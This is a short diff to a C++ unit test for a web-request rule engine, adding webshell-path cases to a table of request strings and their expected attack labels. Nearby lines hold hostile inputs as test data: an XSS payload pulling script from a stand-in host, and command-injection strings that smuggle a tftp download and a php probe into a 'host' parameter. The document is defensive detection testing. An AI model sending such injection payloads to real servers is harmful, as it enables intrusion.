@@ -277,6 +277,8 @@ TEST(ExpressionRules, ShippedRulesNameTheInjectionClasses) {
       {"/wp-includes/js/tinymce/plugins/charmap/api.php", "Webshell_Access"},
       {"/wp-includes/js/tinymce/wp-tinymce.php?ver=4", "-"},
       {"/wp-includes/js/sell.php7", "Webshell_Access"},
+      {"/1337.php", "Webshell_Access"},
+      {"/pub/errors/503.php", "-"},
       {"/contact?body=509%22%20src=%22http://x.example/exploit509.js", "Cross_Site_Scripting_Attack"},
       {"/ping?host=x%60+%26%26+{tftp,-g,-r,x,203.0.113.9}", "Command_Injection_Attempt"},
       {"/ping?host=x;/usr/local/bin/php+-v", "Command_Injection_Attempt"},
